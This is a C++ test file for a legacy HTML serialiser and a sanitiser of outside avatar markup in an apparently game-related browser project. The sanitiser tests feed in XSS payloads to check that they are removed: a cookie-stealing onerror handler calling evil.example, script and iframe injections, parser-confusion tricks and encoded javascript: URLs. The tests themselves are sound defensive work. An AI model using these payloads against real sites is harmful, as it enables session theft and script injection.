/*
 * Checks two rewrites of HTML held as Windows-1251 bytes: one turns a page into the older
 * serialised form that the page readers search, the other reduces a foreign fragment to a limited
 * set of elements and attributes. Tables pair an input with the exact output expected, and whole
 * pages are compared with stored files. Random bytes, cut-off markup and very deep nesting follow,
 * where only general properties can be checked, such as how the output begins or how long it
 * takes. The tests share no state, so they can run in any order.
 */
#include "browser/LegacyMarkup.h"

#include "OutsideMarkupCheck.h"
#include "common/Cp1251.h"

#include <gtest/gtest.h>

#include <chrono>
#include <cstdlib>
#include <fstream>
#include <random>
#include <sstream>

using namespace std::string_literals;

namespace {

// Without VARSEL_FIXTURES the path is relative, so the working directory must be the one that
// holds tests/. Binary mode keeps CR LF as two bytes, which the byte comparison with the golden
// files depends on. A file that cannot be opened records a failure and yields an empty string.
std::string Fixture(const std::string& name) {
    const char* dir = std::getenv("VARSEL_FIXTURES");
    std::ifstream in(std::string(dir ? dir : "tests/fixtures") + "/markup/" + name,
                     std::ios::binary);
    EXPECT_TRUE(in) << name;
    std::ostringstream s;
    s << in.rdbuf();
    return s.str();
}

// The serialised body contents of a page whose body holds `html` (Windows-1251 both ways).
std::string Body(const std::string& html) {
    const std::string out = ToLegacyMarkup(html);
    // The first opening tag and the last closing tag are taken, so a similar text inside the body
    // cannot cut the result short. A page without a bare <BODY>, such as a frameset, is returned
    // whole, and a failed comparison then shows all of it.
    const auto open = out.find("<BODY>");
    const auto close = out.rfind("</BODY>");
    if (open == std::string::npos || close == std::string::npos || close < open)
        return out;
    // Six is the length of "<BODY>". For a page holding just x, the tag opens at 19 and closes at
    // 26, so one character is taken from position 25.
    return out.substr(open + 6, close - open - 6);
}

// Used by both tables of this file. `what` labels a failing row, and `legacy` is the expected
// output, for the reduced fragments as well.
struct Case {
    const char* what;
    std::string html;
    std::string legacy;
};

TEST(LegacyMarkup, BodyCases) {
    // A value stays bare if it has only letters, digits and signs such as - _ . or #, as in
    // bgColor=#FFFFFF. An empty value, or one with a blank, quote, colon, percent, slash or equals
    // sign, is quoted. Addresses are quoted even when they would pass as bare, hence
    // href="main.pl" beside id=a-b_c.d. In the text escapes row the literal is split after \xA0,
    // because a hex escape takes every hex digit that follows and would swallow the e.
    const std::vector<Case> cases = {
        {"upper-case tags, table spellings, implied TBODY, quoting",
         "<table cellspacing=0 cellpadding=\"0\" width=100% border=0><tr><td valign=top "
         "colspan=2 rowspan='3' bgcolor=#FFFFFF>x</td></tr></table>",
         "<TABLE cellSpacing=0 cellPadding=0 width=\"100%\" border=0><TBODY><TR><TD vAlign=top "
         "colSpan=2 rowSpan=3 bgColor=#FFFFFF>x</TD></TR></TBODY></TABLE>"},
        {"ampersand in an attribute value, simple target",
         "<a href=\"/x?a=1&n=2\" target=_blank>y</a>",
         "<A href=\"/x?a=1&amp;n=2\" target=_blank>y</A>"},
        {"entity in the source value comes back as &amp;",
         "<a href=\"main.pl?edit=1&amp;n=5\">z</a>", "<A href=\"main.pl?edit=1&amp;n=5\">z</A>"},
        {"addresses always quoted", "<a href=main.pl>m</a><img src=x.gif>",
         "<A href=\"main.pl\">m</A><IMG src=\"x.gif\">"},
        {"void image, slash forces quotes", "<img src=\"i/x.gif\" align=right border=0>",
         "<IMG src=\"i/x.gif\" align=right border=0>"},
        {"root-relative links and sources", "<a href='/inf.pl'><img src=/i/a.gif></a>",
         "<A href=\"/inf.pl\"><IMG src=\"/i/a.gif\"></A>"},
        {"font end before a break", "<font color=#ff0000>a</FONT><br>",
         "<FONT color=#ff0000>a</FONT><BR>"},
        {"text escapes",
         "a & b < c > d\xA0"
         "e \"q\"",
         "a &amp; b &lt; c &gt; d&nbsp;e \"q\""},
        {"LF becomes CR LF", "<br>\n<hr>", "<BR>\r\n<HR>"},
        {"CR LF stays one line break", "<br>\r\n<hr>", "<BR>\r\n<HR>"},
        {"lone CR is a line break", "a\rb", "a\r\nb"},
        {"comments kept", "x<!--Рюкзак-->\n<!-- a < b & c -->"_w,
         "x<!--Рюкзак-->\r\n<!-- a < b & c -->"_w},
        {"script contents raw", "x<script>if (a < b && c) x = \"&amp;\";\n</script>",
         "x<SCRIPT>if (a < b && c) x = \"&amp;\";\r\n</SCRIPT>"},
        {"quoted: spaces, empty, quotes, colon, percent, equals; unquoted words",
         "<input title=\"a b\" value=\"\" name='x\"y' style=\"color:red\" size=50% "
         "alt=Вернуться id=a-b_c.d class=Cls1 onclick=\"f(a=1)\">"_w,
         "<INPUT title=\"a b\" value=\"\" name=\"x&quot;y\" style=\"color:red\" size=\"50%\" "
         "alt=Вернуться id=a-b_c.d class=Cls1 onclick=\"f(a=1)\">"_w},
        {"boolean attributes bare, engine spellings",
         "<input type=checkbox checked name=x readonly maxlength=5 tabindex=1 accesskey=k>"
         "<table><tr><td nowrap bordercolor=red>",
         "<INPUT type=checkbox CHECKED name=x readOnly maxLength=5 tabIndex=1 accessKey=k>"
         "<TABLE><TBODY><TR><TD noWrap borderColor=red></TD></TR></TBODY></TABLE>"},
        {"misnested formatting repaired the way a browser does", "<b><i>x</b>y</i>",
         "<B><I>x</I></B><I>y</I>"},
        {"implied end tags written", "<ul><li>a<li>b</ul><p>c<p>d",
         "<UL><LI>a</LI><LI>b</LI></UL><P>c</P><P>d</P>"},
        {"unknown tags keep their name", "<Custom-Tag x=1>t</custom-tag>",
         "<CUSTOM-TAG x=1>t</CUSTOM-TAG>"},
        {"characters outside the code page", "&#x4E00;&hellip;&mdash;&euro;&#1041;",
         "?\x85\x97\x88\xC1"},
        {"stray end tags dropped, unclosed closed", "</div>a<span>b", "a<SPAN>b</SPAN>"},
        {"form with a Cyrillic value",
         "<form method=post action=\"main.pl\"><input type=submit name=top "
         "value=\"Вернуться\"></form>"_w,
         "<FORM method=post action=\"main.pl\"><INPUT type=submit name=top "
         "value=Вернуться></FORM>"_w},
    };
    // EXPECT lets the remaining rows run after a mismatch, so one run reports all rows that
    // differ.
    for (const auto& c : cases)
        EXPECT_EQ(Body(c.html), c.legacy) << c.what;
}

TEST(LegacyMarkup, WholeDocument) {
    // The frame of HTML, HEAD and BODY is written even if the source has none of them, and also
    // for empty input.
    EXPECT_EQ(ToLegacyMarkup("x"), "<HTML><HEAD></HEAD><BODY>x</BODY></HTML>");
    EXPECT_EQ(ToLegacyMarkup(""), "<HTML><HEAD></HEAD><BODY></BODY></HTML>");
    // The doctype and the comment after the closing html tag are absent from the result, while
    // attributes of the html element are kept.
    EXPECT_EQ(ToLegacyMarkup("<!DOCTYPE html><html lang=ru><head><title>Информация о "
                             "Ник</title><link href=\"i/main.css\" rel=stylesheet></head>"
                             "<body>x</body></html><!--after-->"_w),
              "<HTML lang=ru><HEAD><TITLE>Информация о Ник</TITLE><LINK href=\"i/main.css\" "
              "rel=stylesheet></HEAD><BODY>x</BODY></HTML>"_w);
    // A frameset page keeps its frames (the main browser's top document).
    EXPECT_EQ(ToLegacyMarkup("<html><frameset rows=\"*,30%\"><frame name=main "
                             "src=\"main.pl\"><frame name=online src=\"ch.pl\"></frameset>"),
              "<HTML><HEAD></HEAD><FRAMESET rows=\"*,30%\"><FRAME name=main src=\"main.pl\">"
              "<FRAME name=online src=\"ch.pl\"></FRAMESET></HTML>");
}

// Golden files: game-like pages and their legacy form, byte for byte.
TEST(LegacyMarkup, GamePagesMatchGoldenFiles) {
    // Each name stands for two files, the source page and its expected form. Line ends count in
    // the comparison.
    for (const std::string name : {"inventory", "info"})
        EXPECT_EQ(ToLegacyMarkup(Fixture(name + ".html")), Fixture(name + ".legacy")) << name;
}

// Every marker the page readers look for comes out of natural game HTML.
TEST(LegacyMarkup, GamePagesCarryTheReadersMarkers) {
    // A golden file that is changed together with the serialiser would still match. These fixed
    // strings would not, so they protect what the readers depend on.
    const std::string inventory = ToLegacyMarkup(Fixture("inventory.html"));
    // The strings are Windows-1251 like the output, so find() compares equal bytes. They are
    // converted to UTF-8 only to make the failure message legible.
    for (const std::string& m :
         {"<!--Рюкзак-->"_w, "Рюкзак (масса:"_w, "</B>"_w, "надеть"_w, "</FONT><BR>"_w,
          "&amp;n=1234567&amp;"_w, "<A href=\"/encicl/object/helmet12.html\" target=_blank>"_w,
          "_blank>Шлем</A>"_w, "<!--шлем-->"_w, "href=\"i/main.css\""_w})
        EXPECT_NE(inventory.find(m), std::string::npos) << cp1251::ToUtf8(m);
    const std::string info = ToLegacyMarkup(Fixture("info.html"));
    for (const std::string& m :
         {"<TITLE>Информация о Тестер</TITLE>"_w, "right border=0>"_w, "<HR>"_w, "<BR>\r\n<HR>"_w,
          "</TBODY></TABLE>"_w, "href=\"/"_w, "src=\"/"_w, "src=\"i"_w, "href=\"i/main.css\""_w,
          "<!--шлем-->"_w, "<!--оружие-->"_w, "<!--броня-->"_w, "<TD vAlign=top width=62>"_w,
          "i/ring5.gif"_w})
        EXPECT_NE(info.find(m), std::string::npos) << cp1251::ToUtf8(m);
}

TEST(LegacyMarkup, NestingBelowTheGuardIsKept) {
    std::string html;
    // The source has no end tags at all, so the closing tags in the output have to come from the
    // parser.
    for (int i = 0; i < 400; ++i)
        html += "<div>";
    html += "x";
    const std::string out = Body(html);
    std::size_t opens = 0;
    // The search resumes one character after each hit, which counts every tag once, as "<DIV>"
    // cannot overlap itself.
    for (auto p = out.find("<DIV>"); p != std::string::npos; p = out.find("<DIV>", p + 1))
        ++opens;
    EXPECT_EQ(opens, 400u);
    // The text must still sit in the innermost element, directly before the first closing tag.
    EXPECT_NE(out.find("x</DIV>"), std::string::npos);
}

// Deep pages neither overflow the stack nor take quadratic time; the text survives. The
// prefixes make the depth guard's own reading of the page meet the parser's corner cases.
TEST(LegacyMarkup, DeepNestingIsBounded) {
    // The first string is written once, the second is repeated. A depth count that misreads the
    // prefix would miss all that follows: "<!-->" is already a complete comment, "--!>" also ends
    // one, and the > inside title='>' does not end its tag. Script within svg and style within
    // math are not raw text, so the elements after them still nest. In "<span></b>" the end tag
    // closes nothing and must not lower the count; in the table unit </div> cannot close a div
    // outside the cell.
    const std::vector<std::pair<std::string, std::string>> pages = {{"", "<div>"},
                                                                    {"", "<font color=red>"},
                                                                    {"", "<table><tr><td>"},
                                                                    {"", "<b><i>"},
                                                                    {"", "<span></b>"},
                                                                    {"", "<div><table><td></div>"},
                                                                    {"", "<a x=1><p>"},
                                                                    {"", "<svg><g>"},
                                                                    {"", "<custom>"},
                                                                    {"", "<ul><li>"},
                                                                    {"<!-->", "<div>"},
                                                                    {"<!--->", "<div>"},
                                                                    {"<!-- --!>", "<div>"},
                                                                    {"<!-- --!-- ---!>", "<div>"},
                                                                    {"", "<!-- row --><div>"},
                                                                    {"<svg><script>", "<g>"},
                                                                    {"<math><style>", "<mrow>"},
                                                                    {"<a title='>'>", "<div>"}};
    for (const auto& [prefix, unit] : pages) {
        std::string html = prefix;
        // With "<div>" this gives a million bytes, with "<table><tr><td>" three million.
        for (int i = 0; i < 200000; ++i)
            html += unit;
        html += "end";
        // The steady clock is not moved by changes to the system time, which could otherwise
        // distort the measurement.
        const auto start = std::chrono::steady_clock::now();
        const std::string out = ToLegacyMarkup(html);
        const auto seconds =
            std::chrono::duration<double>(std::chrono::steady_clock::now() - start).count();
        // The limit is wide enough for slow machines. Work growing with the square of the depth
        // would mean some 40 billion steps for 200000 levels and would overrun it.
        EXPECT_LT(seconds, 20.0) << prefix << unit;
        // rfind() with position 0 can match only at the very start, so this is a test for the
        // prefix that does not search the long output.
        EXPECT_EQ(out.rfind("<HTML>", 0), 0u) << prefix << unit;
        // Elements beyond the depth limit may be given up, but the text inside them has to remain.
        EXPECT_NE(out.find("end"), std::string::npos) << prefix << unit;
    }
}

// Any bytes: random buffers and truncated markup parse without a crash or a hang.
TEST(LegacyMarkup, AnyBytes) {
    // The generator's sequence is laid down by the C++ standard, so a fixed seed gives the same
    // buffers on each run and the round number identifies a failing one.
    std::mt19937 rng(20261221);
    // The s suffix keeps the zero byte and all that follows it; as a plain literal the string
    // would end there.
    const std::string alphabet = "<>/!-=\"' abTtdrpiscrypt&#;\n\r\0\xC0\xFF\x98"s;
    for (int round = 0; round < 300; ++round) {
        // Lengths run from 0 to 3999, so an empty buffer is possible too.
        std::string buf(rng() % 4000, '\0');
        // Even rounds draw from characters that form tags, comments and references, which reach
        // deeper into the parser than evenly spread bytes do. Odd rounds cover all 256 values.
        const bool biased = round % 2 == 0;
        for (auto& c : buf)
            c = biased ? alphabet[rng() % alphabet.size()] : char(rng() % 256);
        const std::string out = ToLegacyMarkup(buf);
        // The closing bracket is left out of the comparison because a random html tag could bring
        // attributes with it.
        ASSERT_EQ(out.rfind("<HTML", 0), 0u) << round;
    }
    // Each input stops in a different state of the parser: inside a quoted value, a comment, raw
    // text, a reference or a CDATA section. &#x110000; lies one past the last Unicode code point,
    // 0x10FFFF, and &#0; names the null character.
    for (const std::string cut :
         {"<a href=\"", "<!--", "<script>", "<plaintext>x<b>", "<textarea>", "<a b='", "<", "</",
          "<!", "<?x", "&#", "&#x110000;", "&#0;", "<title>a", "<table><caption>",
          "<select><option>", "<math><mi>", "<svg><![CDATA[x"}) {
        EXPECT_EQ(ToLegacyMarkup(cut).rfind("<HTML", 0), 0u) << cut;
    }
}

// ---------------------------------------------------------------------------------------------
// Outside markup (an avatar fragment of the home site) before it goes into a game page.

TEST(SanitizeOutsideMarkup, HostileFragments) {
    // Elements meet one of three fates. Script, style, frames, forms, templates and the like go
    // with their content; unknown ones such as BLINK or LI leave their content behind; the rest
    // stay with a filtered set of attributes. In the comment row "<!-->" is complete, so the image
    // after it is real and the last "-->" is text, written as --&gt;. NOSCRIPT has to be
    // unwrapped: a parser with scripting on would end it at the </noscript> inside the title and
    // then read a real image.
    const std::vector<Case> cases = {
        {"a handler that sent the session cookie away",
         "<IMG src=x onerror=\"new Image().src='http://evil.example/leak?c='+document.cookie\">",
         "<IMG src=\"x\">"},
        {"a plain avatar is kept as it is",
         "<IMG src=\"http://home.example/varsel/foto/av001.gif\" width=120 height=220 border=0 "
         "alt=\"avatar av001\">",
         "<IMG src=\"http://home.example/varsel/foto/av001.gif\" width=120 height=220 border=0 "
         "alt=\"avatar av001\">"},
        {"scripts, inline and loaded, with their text",
         "<B>a</B><SCRIPT>document.cookie</SCRIPT><script src=http://e.example/x.js></script>c",
         "<B>a</B>c"},
        {"style attribute and element",
         "<P style=\"background:url(javascript:x)\">p</P><STYLE>*{color:red}</STYLE>", "<P>p</P>"},
        {"frames, plug-ins, forms, meta, link, base",
         "x<IFRAME src=\"http://e.example/\"></IFRAME><OBJECT data=x><PARAM name=a>o</OBJECT>"
         "<EMBED src=x><FORM action=http://e.example/><SELECT><OPTION>s</OPTION></SELECT></FORM>"
         "<META http-equiv=refresh content=\"0;url=http://e.example/\"><LINK rel=stylesheet "
         "href=x><BASE href=\"http://e.example/\">end",
         "xend"},
        {"SVG and MathML go whole, an image that leaves them stays",
         "<svg><script>alert(1)</script><a href=\"javascript:x\">s</a><img src=y></svg>"
         "<math><mtext><img src=x onerror=alert(1)></mtext></math>ok",
         "<IMG src=\"y\">ok"},
        {"comments go, also the empty one before a real image",
         "a<!-- <img src=x onerror=alert(1)> -->b<!--><img src=y>-->", "ab<IMG src=\"y\">--&gt;"},
        {"unknown elements leave their content",
         "<BLINK><U>u</U> t</BLINK><X-Y title=q>z</X-Y><UL><LI>li</LI></UL>", "<U>u</U> tzli"},
        {"a table keeps its shape: head and header cells as body and cells",
         "<TABLE cellpadding=2 style=x><THEAD><TR><TH colspan=2>h</TH></TR></THEAD><CAPTION>c"
         "</CAPTION><TR><TD onclick=x bgcolor=\"#FFF\" valign=top>d</TD></TR></TABLE>",
         "<TABLE cellPadding=2><TBODY><TR><TD colSpan=2>h</TD></TR></TBODY><TBODY><TR><TD "
         "bgColor=#FFF vAlign=top>d</TD></TR></TBODY></TABLE>"},
        {"escaped markup stays text", "&lt;script&gt;x&lt;/script&gt;",
         "&lt;script&gt;x&lt;/script&gt;"},
        {"a whole document gives its body's content",
         "<html><head><title>t</title><script>x</script></head><body bgcolor=red onload=x>"
         "<center>c</center></body></html>",
         "<CENTER>c</CENTER>"},
        {"a frameset has no content", "<frameset><frame src=\"javascript:x\"></frameset>", ""},
        {"values keep their references, handlers and unknown attributes go",
         "<A href=\"http://a.example/?a=1&amp;b=2\" title='x \"y\"' onmouseover=x target=_top>l"
         "</A><FONT color=red size=2 face=Arial>f</FONT>",
         "<A href=\"http://a.example/?a=1&amp;b=2\" title=\"x &quot;y&quot;\">l</A><FONT "
         "color=red size=2>f</FONT>"},
        {"a title that holds markup stays an attribute",
         "<noscript><p title=\"</noscript><img src=x onerror=alert(1)>\">",
         "<P title=\"</noscript><img src=x onerror=alert(1)>\"></P>"},
        {"templates and raw text elements go whole",
         "<TEMPLATE><img src=x onerror=y></TEMPLATE><textarea><img src=x onerror=y></textarea>"
         "<xmp><b>x</b></xmp><title>t</title>.",
         "."},
        {"Windows-1251 text both ways", "<B>Аватар</B> «Лучник»"_w, "<B>Аватар</B> «Лучник»"_w},
        {"nothing", "", ""},
    };
    for (const auto& c : cases) {
        const std::string out = SanitizeOutsideMarkup(c.html);
        EXPECT_EQ(out, c.legacy) << c.what;
        // A second check that does not rely on the table: it would also object to an expected
        // string that was written down wrongly.
        EXPECT_EQ(markupcheck::UnsafePart(out), "") << c.what;
        // What the page's parser reads back is what was written.
        EXPECT_EQ(SanitizeOutsideMarkup(out), out) << c.what;
    }
}

TEST(SanitizeOutsideMarkup, AddressSchemes) {
    // The flag says whether the address is kept. Among those with a scheme, only http and https
    // pass, in either case; relative ones pass as well. The scheme has to be judged after
    // references are decoded and after tabs, line breaks and leading control characters are
    // removed, as a browser does it: java&#10;script: therefore counts as javascript:. A colon
    // behind a question mark starts no scheme.
    const std::vector<std::pair<std::string, bool>> addresses = {
        {"http://home.example/a.gif", true},
        {"HTTPS://home.example/a.gif", true},
        {"/varsel/foto/a.gif", true},
        {"a.gif", true},
        {"//cdn.example/a.gif", true},
        {"?x=javascript:1", true},
        {"java script:x", true},  // a blank inside: a relative path
        {"javascript:alert(1)", false},
        {"JaVaScRiPt:alert(1)", false},
        {"  javascript:x", false},
        {"java&#x09;script:x", false},
        {"java&#10;script:x", false},
        {"java\r\nscript:x", false},
        {"&#106;avascript:x", false},
        {"javascript&colon;x", false},
        {"&#1;javascript:x", false},
        {"\x01javascript:x", true},  // the parser makes the byte "?": a relative path
        {"javascript:x\x01 ", false},
        {"vbscript:msgbox(1)", false},
        {"data:text/html,<script>alert(1)</script>", false},
        {"data:image/gif;base64,R0lGOD", false},
        {"file:///etc/passwd", false},
        {"mailto:a@b.example", false},
    };
    for (const auto& [address, kept] : addresses) {
        // No address in the list contains a quote of either kind, so both ways of quoting carry it
        // whole.
        for (const std::string& quoted : {"\"" + address + "\"", "'" + address + "'"}) {
            // The same address goes into a link and an image, so both attributes have to pass the
            // check.
            const std::string out =
                SanitizeOutsideMarkup("<A href=" + quoted + "><IMG src=" + quoted + "></A>");
            // Comparing with the flag tests both directions: a refused address must vanish, and an
            // accepted one must not be lost.
            EXPECT_EQ(out.find("href=") != std::string::npos, kept) << address << " " << out;
            EXPECT_EQ(out.find("src=") != std::string::npos, kept) << address << " " << out;
            // Only the attribute is dropped with a refused address; the element itself remains.
            EXPECT_EQ(out.rfind("<A", 0), 0u) << address;
            EXPECT_EQ(markupcheck::UnsafePart(out), "") << address << " " << out;
        }
    }
}

// Outside bytes: random buffers, cut markup and deep nesting come out safe and in linear time.
TEST(SanitizeOutsideMarkup, AnyBytes) {
    std::mt19937 rng(20261225);
    // The letters are enough to spell img, src, onerror, url and javascript, so short runs of them
    // can come close to what the filter looks for.
    const std::string alphabet = "<>/!-=\"' abimgsrconeurlfjavscipt:&#;x\n\t\0\xC0\xFF"s;
    for (int round = 0; round < 300; ++round) {
        std::string buf(rng() % 3000, '\0');
        for (auto& c : buf)
            c = round % 2 == 0 ? alphabet[rng() % alphabet.size()] : char(rng() % 256);
        const std::string out = SanitizeOutsideMarkup(buf);
        // Random input has no known result, so only the absence of forbidden parts can be
        // asserted.
        ASSERT_EQ(markupcheck::UnsafePart(out), "") << round;
    }
    // The units take different routes: kept elements, a table, an unknown element that is
    // unwrapped, a subtree that is dropped, and formatting that the parser may reopen.
    for (const std::string unit : {"<div>", "<table><tr><td>", "<x>", "<svg>", "<b><i><u>"}) {
        std::string html;
        for (int i = 0; i < 100000; ++i)
            html += unit;
        // The image with its handler sits at the deepest point, so the attribute filter has to
        // hold beyond the depth limit as well.
        html += "<img src=x onerror=y>end";
        const auto start = std::chrono::steady_clock::now();
        const std::string out = SanitizeOutsideMarkup(html);
        EXPECT_LT(std::chrono::duration<double>(std::chrono::steady_clock::now() - start).count(),
                  20.0)
            << unit;
        // The text "end" is not looked for here, since svg is removed together with its content.
        EXPECT_EQ(out.find("onerror"), std::string::npos) << unit;
    }
}

}  // namespace
